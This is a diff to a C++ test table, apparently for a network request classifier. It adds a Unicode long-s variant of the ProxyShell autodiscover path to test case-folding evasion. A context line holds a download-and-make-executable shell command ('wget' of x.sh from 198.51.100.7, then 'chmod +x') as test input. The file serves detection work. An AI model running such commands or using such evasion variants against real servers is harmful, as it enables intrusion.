@@ -76,6 +76,8 @@ const Case kCases[] = {
     {"GET /xmlrpc\xc3\xa9php", 80, "exploit", {}, {}, {"WordPress XMLRPC"}},
     {"GET /xmlrpc\xff\xffphp", 80, "scan"},
     {"/autodiscover/autodiscover\x80xml", 443, "exploit", {}, {}, {"ProxyShell"}},
+    // The long s is an s to expressions that ignore case.
+    {"/autodi\u017fcover/autodiscover\x80xml", 443, "exploit", {}, {}, {"ProxyShell"}},
     // Pattern order: first table that matches wins.
     {"cd /tmp; wget http://198.51.100.7/x.sh; chmod +x x.sh",
      12345,
